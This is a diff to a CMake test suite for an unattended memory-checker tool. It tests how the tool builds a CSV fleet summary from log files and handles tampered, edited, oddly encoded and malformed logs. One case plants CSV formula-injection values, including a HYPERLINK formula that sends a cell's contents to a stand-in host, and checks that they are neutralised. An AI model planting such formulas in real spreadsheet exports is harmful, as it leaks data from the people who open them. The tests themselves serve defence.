@@ -523,3 +523,95 @@ add_test(NAME unattended_guide_fleet
            --guide "${TVKDMA_GUIDE}" ${guide_programs} ${fleet_options})
 set_tests_properties(unattended_guide_fleet PROPERTIES FIXTURES_REQUIRED wine_template TIMEOUT 300
                      LABELS program ENVIRONMENT "${tvkdma_unattended_locale}")
+
+# The fleet summary of a folder that each case fills, written to a file as the guide shows and
+# opened by a spreadsheet reader (see unattended_program/run_summary_case.sh for the
+# directives): a row for every file that may hold a machine, cells that run nothing, names that
+# the code page lacks, a full disk.
+tvkdma_require_program(TVKDMA_SSCONVERT gnumeric ssconvert)
+# tvkdma_add_summary_case(name code directives)
+function(tvkdma_add_summary_case name code directives)
+  string(REPLACE "|" "\n" text "CODE ${code}|${directives}\n")
+  set(case_file "${CMAKE_CURRENT_BINARY_DIR}/summary_cases/${name}.txt")
+  file(WRITE "${case_file}" "${text}")
+  add_test(NAME unattended_summary_${name}
+           COMMAND bash "${tvkdma_unattended_dir}/run_summary_case.sh"
+             --harness "${TVKDMA_WINE_PREFIX_SCRIPT}" --template "${TVKDMA_WINE_TEMPLATE}"
+             --prefix "${CMAKE_BINARY_DIR}/wine-prefixes/unattended_summary_${name}" --case "${case_file}"
+             --work "${CMAKE_CURRENT_BINARY_DIR}/unattended_summary/${name}"
+             --program "$<TARGET_FILE:TvkDmaMemoryCheckerUnattended>" --holder "$<TARGET_FILE:file_holder>"
+             --ssconvert "${TVKDMA_SSCONVERT}")
+  set_tests_properties(unattended_summary_${name} PROPERTIES FIXTURES_REQUIRED wine_template TIMEOUT 300
+                       LABELS program ENVIRONMENT "${tvkdma_unattended_locale}")
+endfunction()
+set(log_of [[TvkDmaMemoryCheckerUnattended 1.0.0: run of 2026-12-25 20:30:00 UTC on ]])
+set(verdict_0 [[\r\nTvkDmaMemoryCheckerUnattended: exit code 0: nothing to do\r\n]])
+set(verdict_3 [[\r\nTvkDmaMemoryCheckerUnattended: exit code 3: a risky layout is left as it is\r\n]])
+set(at [[2026-12-25 20:30:00]])
+set(safe_pc "FILE PC1.log ${log_of}PC1${verdict_0}")
+set(safe_row "ROW PC1,0,nothing to do,${at},PC1.log")
+set(sjis_name [[\x95\x5c\x8c\x76\x8e\x5a\x8b\x40\x82\xa0\x82\xa2\x82\xa4\x82\xa6]])
+set(unattended_summary_cases
+  # name                code  directives
+  # Files that may hold a machine: each a row that needs attention, with the reason.
+  held_open_risky       1     "FILE RISKYPC.log ${log_of}RISKYPC${verdict_3}|HOLD RISKYPC.log|${safe_pc}|ROW ,,unreadable: held open by another program,,RISKYPC.log|${safe_row}|ERR TvkDmaMemoryCheckerUnattended: 2 logs read, 0 other files skipped"
+  empty_log             1     "FILE KILLED.log |${safe_pc}|ROW ,,empty log,,KILLED.log|${safe_row}|ERR TvkDmaMemoryCheckerUnattended: 2 logs read, 0 other files skipped"
+  beta_version          1     "FILE beta.log TvkDmaMemoryCheckerUnattended 1.1.0-beta: run of ${at} UTC on BETA${verdict_0}|ROW ,,not a log of a known form: its first line is no header line of this program,,beta.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  utf16_text            1     [[FILE u16.log \xff\xfeT\0v\0k\0D\0m\0a\0M\0e\0m\0o\0r\0y\0C\0h\0e\0c\0k\0e\0r\0U\0n\0a\0t\0t\0e\0n\0d\0e\0d\0|ROW ,,not a log of a known form: UTF-16 text,,u16.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped]]
+  cr_in_machine_name    1     "FILE cr.log ${log_of}PC\\r1${verdict_0}|ROW ,,not a log of a known form: its first line is no header line of this program,,cr.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  nul_in_machine_name   1     "FILE zero.log ${log_of}PC\\0=1+1${verdict_0}|ROW ,,not a log of a known form: the machine name is not a computer name,,zero.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  forged_second_verdict 1     "FILE risky.log ${log_of}RISKYPC${verdict_3}TvkDmaMemoryCheckerUnattended: exit code 0: nothing to do\\r\\n|ROW RISKYPC,,incomplete or altered: more than one verdict line,${at},risky.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  text_after_verdict    1     "FILE tail.log ${log_of}TAIL${verdict_0}Trevok TvkDma memory checker.\\r\\n|ROW TAIL,,incomplete or altered: text after the verdict line,${at},tail.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  # What an editor may make of a log: a byte order mark, LF line ends, an empty line at the end.
+  edited_logs           1     "FILE bom.log \\xef\\xbb\\xbf${log_of}BOM${verdict_3}|FILE lf.log ${log_of}LF\\nTvkDmaMemoryCheckerUnattended: exit code 0: nothing to do\\n|FILE blank.log ${log_of}BLANK${verdict_0}\\r\\n|ROW BOM,3,a risky layout is left as it is,${at},bom.log|ROW BLANK,0,nothing to do,${at},blank.log|ROW LF,0,nothing to do,${at},lf.log|ERR TvkDmaMemoryCheckerUnattended: 3 logs read, 0 other files skipped"
+  # Cells that run nothing: names that are computer names, a file name, and a planted formula.
+  formulas              1     "FILE a.log ${log_of}=1+1${verdict_0}|FILE b.log ${log_of}@SUM(1+1)${verdict_0}|FILE c.log ${log_of}-2+3${verdict_0}|FILE d.log ${log_of}+4+5${verdict_0}|FILE e.log ${log_of}=HYPERLINK(\"http://x/\"&A2,\"PC8\")${verdict_0}|FILE =2+2.log ${log_of}PC9${verdict_0}|ROW ,,not a log of a known form: the machine name is not a computer name,,e.log|ROW \"'+4+5\",0,nothing to do,${at},d.log|ROW \"'-2+3\",0,nothing to do,${at},c.log|ROW \"'=1+1\",0,nothing to do,${at},a.log|ROW \"'@SUM(1+1)\",0,nothing to do,${at},b.log|ROW PC9,0,nothing to do,${at},\"'=2+2.log\"|ERR TvkDmaMemoryCheckerUnattended: 6 logs read, 0 other files skipped"
+  # A folder with no log is no healthy fleet.
+  no_log                1     "FILE notes.txt notes\\r\\n|ERR TvkDmaMemoryCheckerUnattended: 0 logs read, 1 other files skipped|ERR TvkDmaMemoryCheckerUnattended: no log found"
+  empty_folder          1     "ERR TvkDmaMemoryCheckerUnattended: 0 logs read, 0 other files skipped|ERR TvkDmaMemoryCheckerUnattended: no log found"
+  # One level of subfolders, a share sorted by site; the folders below are counted.
+  subfolders            1     "FILE site-a/pc2.log ${log_of}PC2${verdict_3}|FILE site-a/2025/pc3.log ${log_of}PC3${verdict_3}|${safe_pc}|ROW PC2,3,a risky layout is left as it is,${at},site-a\\pc2.log|${safe_row}|ERR TvkDmaMemoryCheckerUnattended: 2 logs read, 1 other files skipped"
+  # Names whose letters the code page lacks (a一.log, a丁.log): each row names its own file.
+  names_the_code_page_lacks 1 "FILE a\\xe4\\xb8\\x80.log ${log_of}ONE${verdict_3}|FILE a\\xe4\\xb8\\x81.log ${log_of}TWO${verdict_3}|OPENS|ROW ONE,3,a risky layout is left as it is,${at},*|ROW TWO,3,a risky layout is left as it is,${at},*|ERR TvkDmaMemoryCheckerUnattended: 2 logs read, 0 other files skipped"
+  # A machine name of 8 double-byte letters (Shift JIS, 16 bytes, the first letter's second byte
+  # a backslash), on a PC whose ANSI code page is 932: a computer name, read as it stands.
+  double_byte_name      0     "FILE jp.log ${log_of}${sjis_name}${verdict_0}|LOCALE ja_JP.UTF-8|ENCODING CP932|ROW_BYTES ${sjis_name},0,nothing to do,${at},jp.log|ERR TvkDmaMemoryCheckerUnattended: 1 logs read, 0 other files skipped"
+  # A full disk cuts the CSV: a code of its own, and a line that says so.
+  full_disk             2     "${safe_pc}|FILE PC2.log ${log_of}PC2${verdict_0}|FILE PC3.log ${log_of}PC3${verdict_0}|LIMIT 100|ROW PC1,0,nothing to do,${at},PC1.log|ROW PC2,0,nothing to do,${at},PC2.log|ROW PC3,0,nothing to do,${at},PC3.log|ERR TvkDmaMemoryCheckerUnattended: the summary is incomplete: a write to standard output failed"
+)
+tvkdma_for_each_case(unattended_summary_cases 3 tvkdma_add_summary_case)
+
+# The guide's pilot, its command line as printed: on every machine that an update would mend,
+# nothing changes and the tool never starts.
+file(READ "${TVKDMA_GUIDE}" guide_text)
+set_property(DIRECTORY APPEND PROPERTY CMAKE_CONFIGURE_DEPENDS "${TVKDMA_GUIDE}")
+if(NOT guide_text MATCHES "and read the summary:\n\n    TvkDmaMemoryCheckerUnattended ([^\n]*)\n")
+  message(FATAL_ERROR "${TVKDMA_GUIDE}: no pilot command after \"and read the summary:\"")
+endif()
+set(guide_pilot "${CMAKE_MATCH_1}")
+function(tvkdma_unattended_pilot name code reg wmi)
+  tvkdma_add_unattended_case(NAME guide_pilot_${name} CODE ${code} ARGUMENTS "${guide_pilot}"
+    DIRECTIVES "RUN ${guide_pilot}|LOG ${tvkdma_default_log}|TOOL no" REG ${reg} WMI ${wmi})
+endfunction()
+set(unattended_pilot_cases
+  # name            code registry fixture          WMI fixture
+  overlap           3    layout_overlap            four_gb_pci_d0000000
+  beyond_installed  3    layout_exceeds_installed  one_gb_pci_e0000000
+  memory_wasted     4    layout_memory_wasted      four_gb_pci_d0000000
+  optimal           0    layout_optimal            four_gb_pci_d0000000
+)
+tvkdma_for_each_case(unattended_pilot_cases 4 tvkdma_unattended_pilot)
+# 200 logs: the records outgrow their first allocation (64), and each keeps its row.
+set(many_logs "")
+foreach(i RANGE 100 299)
+  string(APPEND many_logs "FILE pc${i}.log ${log_of}PC${i}${verdict_0}|")
+endforeach()
+foreach(i RANGE 100 299)
+  string(APPEND many_logs "ROW PC${i},0,nothing to do,${at},pc${i}.log|")
+endforeach()
+tvkdma_add_summary_case(200_logs 0 "${many_logs}ERR TvkDmaMemoryCheckerUnattended: 200 logs read, 0 other files skipped")
+
+# The guide's verdict words of each code, wrapped lines joined, are the program's.
+add_test(NAME unattended_guide_verdict_words
+         COMMAND bash "${tvkdma_unattended_dir}/check_guide_verdicts.sh" "${TVKDMA_GUIDE}")
+set_tests_properties(unattended_guide_verdict_words PROPERTIES LABELS program)
